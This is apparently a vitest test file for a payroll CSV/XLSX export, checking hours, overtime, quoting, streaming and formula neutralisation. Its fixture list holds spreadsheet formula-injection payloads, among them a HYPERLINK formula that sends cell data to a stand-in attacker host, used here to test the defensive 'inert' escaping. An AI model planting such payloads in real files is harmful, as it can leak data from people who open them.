/*
 * Runs payroll exports on each database dialect and reads the produced bytes back with a CSV
 * parser or ExcelJS, so the checks see what a receiving program would see. Before each test a
 * server is started and seeded with one week of cards, and the `exported` helper turns an export
 * of that week into a buffer. Expected figures follow from those seeded cards, so changing a
 * card's times, note or order shifts the rows checked further down. The test of a departed reader
 * calls the export directly, because it needs the live stream. The last block checks the cell
 * functions alone, without a database.
 */
import { buffer } from 'node:stream/consumers';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { DIALECTS, seedTwoCompanies, startServer, type TestServer } from '../../test/harness.js';
import { addCard, SIX_DAYS } from '../../test/payroll.js';
import { decimalHours, EXPORT_FORMATS, hoursMinutes, inert, payrollExport, type ExportRequest } from './exports.js';

const ZONE = 'Europe/Amsterdam';
const WEEK = { first: '2026-12-21', last: '2026-12-27' };

/**
 * Order matters, because the tests pick notes by index. The first six begin with the six
 * characters that `inert` guards against and go to Eve's six days; the seventh goes to Oscar's
 * night and tests CSV quoting instead.
 */
const HOSTILE_NOTES = [
  '=HYPERLINK("http://evil.example/?"&A1,"click")',
  '+1+2',
  '-2+3',
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
  'Comma, "quotes" and\na new line',
  'Café, crème brûlée',
];

describe.each(DIALECTS)('payroll exports on %s', (dialect) => {
  let server: TestServer;
  let ids: Awaited<ReturnType<typeof seedTwoCompanies>>;
  // Fields given in `request` replace the defaults. Two employees a page is fewer than the company
  // has, so an export has to go on past its first page.
  const exported = async (request: Partial<ExportRequest>) => {
    const result = await payrollExport(
      server.store.db,
      ids.alphaId,
      {
        shape: 'cards',
        format: 'csv',
        span: WEEK,
        scope: {},
        ...request,
      },
      2,
    );
    // Reads the stream to its end, so an error while rows are being made rejects here and fails
    // the test.
    return { ...result, bytes: await buffer(result.stream) };
  };

  beforeEach(async () => {
    server = await startServer(dialect);
    ids = await seedTwoCompanies(server.store);
    const db = server.store.db;
    // Date form 2 writes dd/mm/yyyy, and any time form but 0 leaves times as 24-hour hh:mm. Under
    // these lunch settings a card of 8h30m counts as 8.00 hours.
    await db
      .updateTable('companies')
      .set({ auto_lunch_deduction: 2, date_format: '2', time_format: '1' })
      .where('id', '=', ids.alphaId)
      .execute();
    // Six days of 8.00 hours make 48.00, which takes the week past 40 and turns the sixth day into
    // overtime.
    for (const [i, day] of SIX_DAYS.entries()) {
      await addCard(
        db,
        {
          companyId: ids.alphaId,
          userId: ids.employee,
          from: `${day} 09:00`,
          to: `${day} 17:30`,
          job: 'Baking',
          note: HOSTILE_NOTES[i],
        },
        ZONE,
      );
    }
    // Crosses midnight on purpose: the card must stay whole, under the day it began.
    await addCard(
      db,
      {
        companyId: ids.alphaId,
        userId: ids.other,
        from: '2026-12-23 22:00',
        to: '2026-12-24 06:20',
        job: 'Counter',
        note: HOSTILE_NOTES[6],
      },
      ZONE,
    );
    await addCard(db, { companyId: ids.alphaId, userId: ids.manager, from: '2026-12-24 08:00', to: null }, ZONE);
  });
  afterEach(() => server.close());

  it('writes one CSV row per counted card, with a byte-order mark, quoted, and no note read as a formula', async () => {
    // Only Oscar's card is marked, so one export shows both the 'yes' and the blank form of the
    // flag.
    await server.store.db.updateTable('time_cards').set({ corrected: 1 }).where('user_id', '=', ids.other).execute();
    const { bytes, fileName, contentType } = await exported({});
    expect(fileName).toBe('cards-2026-12-21-2026-12-27.csv');
    expect(contentType).toBe('text/csv; charset=utf-8');
    // Checked on the raw bytes, since the parser is told to strip the mark.
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const rows = parse(bytes, { bom: true, columns: true }) as Array<Record<string, string>>;
    // Eve's six days and Oscar's night; the manager's open card is left out.
    expect(rows.map((r) => r.Employee)).toEqual([...SIX_DAYS.map(() => 'Eve Worker'), 'Oscar Other']);
    expect(rows[0]).toMatchObject({
      'Employee ID': String(ids.employee),
      Department: 'Kitchen',
      Date: '21/12/2026',
      In: '21/12/2026 09:00',
      Out: '21/12/2026 17:30',
      Job: 'Baking',
      Hours: '8.00',
      'Hours (h:mm)': '8:00',
      Regular: '8.00',
      Overtime: '0.00',
      'Sent later': '',
    });
    // The first five days use up the 40 regular hours, so all of the sixth is overtime.
    expect(rows[5]).toMatchObject({ Regular: '0.00', Overtime: '8.00', 'Overtime (h:mm)': '8:00' });
    // A night counts in the day it began; 8h20m less lunch.
    expect(rows[6]).toMatchObject({
      Date: '23/12/2026',
      Out: '24/12/2026 06:20',
      Hours: '7.83',
      Corrected: 'yes',
      'Hours (h:mm)': '7:50',
    });
    expect(rows[0]?.Corrected).toBe('');
    // The last note begins with a letter and gets no apostrophe; its comma, quotes and line break
    // must survive through quoting alone.
    expect(rows.map((r) => r.Note)).toEqual([
      `'${HOSTILE_NOTES[0]}`,
      "'+1+2",
      "'-2+3",
      "'@SUM(A1:A9)",
      "'\t=1+1",
      "'\r=1+1",
      'Comma, "quotes" and\na new line',
    ]);
    // No note holds a carriage return directly followed by a line feed, so a match can only come
    // from the record ends.
    expect(bytes.toString('utf8')).toContain('\r\n');
  });

  it('writes one row per employee and period, by job where asked', async () => {
    const { bytes } = await exported({ shape: 'totals' });
    const rows = parse(bytes, { bom: true, columns: true }) as Array<Record<string, string>>;
    // The manager gets no row, having only an open card. Oscar's 783 hundredths are 469.8 minutes,
    // rounded to 470, which is 7:50.
    expect(rows.map((r) => [r.Employee, r['Period start'], r.Regular, r.Overtime, r.Total, r['Total (h:mm)']])).toEqual(
      [
        ['Eve Worker', '21/12/2026', '40.00', '8.00', '48.00', '48:00'],
        ['Oscar Other', '21/12/2026', '7.83', '0.00', '7.83', '7:50'],
      ],
    );
    const byJob = parse((await exported({ shape: 'totals', byJob: true, scope: { userId: ids.other } })).bytes, {
      bom: true,
      columns: true,
    }) as Array<Record<string, string>>;
    expect(byJob.map((r) => [r.Job, r.Total])).toEqual([['Counter', '7.83']]);
  });

  it('writes XLSX that reads back with numbers as numbers and dates as dates', async () => {
    const { bytes, fileName } = await exported({ format: 'xlsx' });
    expect(fileName).toBe('cards-2026-12-21-2026-12-27.xlsx');
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load(bytes as unknown as ArrayBuffer);
    const sheet = workbook.worksheets[0]!;
    // ExcelJS numbers columns from 1 and leaves slot 0 of `values` empty: the slice drops that
    // slot, and `cell` adds the 1 back.
    const header = (sheet.getRow(1).values as unknown[]).slice(1);
    const cell = (row: number, name: string) => sheet.getRow(row).getCell(header.indexOf(name) + 1);
    // One header and seven cards, so the card at index n of the CSV rows stands in sheet row n +
    // 2.
    expect(sheet.rowCount).toBe(8);
    expect(cell(2, 'Employee ID').value).toBe(ids.employee);
    expect(cell(2, 'Date').value).toEqual(new Date('2026-12-21T00:00:00Z'));
    // The local wall-clock time is stored as if it were UTC: 09:00 in Amsterdam reads back as
    // 09:00Z, not 08:00Z.
    expect(cell(2, 'In').value).toEqual(new Date('2026-12-21T09:00:00Z'));
    expect(cell(2, 'Date').numFmt).toBe('dd/mm/yyyy');
    expect(cell(7, 'Overtime').value).toBe(8);
    expect(cell(8, 'Hours').value).toBe(7.83);
    // A duration of 7:50, which a reader shows as a time of day after the spreadsheet's day zero.
    expect(cell(8, 'Hours (h:mm)').value).toEqual(new Date('1899-12-30T07:50:00Z'));
    // The brackets let hours run past 24, so a total of 48:00 does not wrap round to 0:00.
    expect(cell(8, 'Hours (h:mm)').numFmt).toBe('[h]:mm');
    // No apostrophe here, unlike in CSV: the cell is typed as a string, so its text is not
    // evaluated as a formula.
    expect(cell(2, 'Note').value).toBe(HOSTILE_NOTES[0]);
    expect(cell(2, 'Note').type).toBe(ExcelJS.ValueType.String);
  });

  it.each(EXPORT_FORMATS)('stops making %s rows once its reader has gone', async (format) => {
    // A dozen more people with a card each; one employee a page: each page is one read of the cards.
    const db = server.store.db;
    for (let i = 1; i <= 12; i++) {
      const { id } = await db
        .insertInto('users')
        .values({
          company_id: ids.alphaId,
          department_id: ids.kitchen,
          user_name: `p${i}@alpha.test`,
          user_key: `p${i}@alpha.test`,
          full_name: `Person ${String(i).padStart(2, '0')}`,
          role: 'Employee',
          password_hash: '',
          time_zone: '',
          allow_see_whoisin: null,
          lunch_deduction: 1,
          lunch_minutes: null,
          lunch_after_hours: null,
          active: 1,
          created_at: '2026-12-01T00:00:00.000Z',
        })
        .returning('id')
        .executeTakeFirstOrThrow();
      await addCard(db, { companyId: ids.alphaId, userId: id, from: '2026-12-22 09:00', to: '2026-12-22 17:00' }, ZONE);
    }
    let pages = 0;
    let pagesRead!: (pages: number) => void;
    // The promise runs its callback at once, so `pagesRead` is set before the stream can call it;
    // the `!` above tells the compiler so.
    const read = new Promise<number>((resolve) => (pagesRead = resolve));
    const counting = db.withPlugin({
      transformQuery: (args) => {
        // The quotes in the search text make it match the whole table name. Only selects that read
        // from the cards count, not the lookups of rules or employees.
        if (args.node.kind === 'SelectQueryNode' && JSON.stringify(args.node.from).includes('"time_cards"')) pages++;
        return args.node;
      },
      transformResult: async (args) => args.result,
    });
    const file = await payrollExport(counting, ids.alphaId, { shape: 'cards', format, span: WEEK, scope: {} }, 1);
    // The client goes away as the first page is read: the reply destroys the stream.
    file.stream.once('data', () => {
      // Destroying and reporting the count happen in one turn, so no further read can start in
      // between.
      file.stream.destroy();
      pagesRead(pages);
    });
    file.stream.resume();
    const atDestroy = await read;
    // Enough for the fifteen pages to be read, had the export gone on; the one under way may finish.
    await new Promise((resolve) => setTimeout(resolve, 300));
    // Measured against the count at the destroy rather than a fixed number, because the formats
    // need not send their first bytes after the same number of reads.
    expect(pages).toBeLessThanOrEqual(atDestroy + 1);
  });
});

describe('export cells', () => {
  // Minutes are hundredths times 0.6, rounded: 5 gives 3, 733 gives 439.8 and so 440, and 99 gives
  // 59.4, which must stay 0:59 and not become 1:00.
  it.each([
    [0, '0.00', '0:00'],
    [5, '0.05', '0:03'],
    [733, '7.33', '7:20'],
    [4800, '48.00', '48:00'],
    [99, '0.99', '0:59'],
  ])('%i hundredths are %s and %s', (h, decimal, hhmm) => {
    expect([decimalHours(h), hoursMinutes(h)]).toEqual([decimal, hhmm]);
  });

  it.each(['=1', '+1', '-1', '@a', '\tx', '\rx'])('%j is made inert', (text) => {
    expect(inert(text)).toBe(`'${text}`);
  });

  // Only the first character decides: a later equals sign, one after a space, or one already
  // behind an apostrophe changes nothing.
  it.each(['1', 'a=b', ' =1', "'=1"])('%j is left as it is', (text) => {
    expect(inert(text)).toBe(text);
  });
});
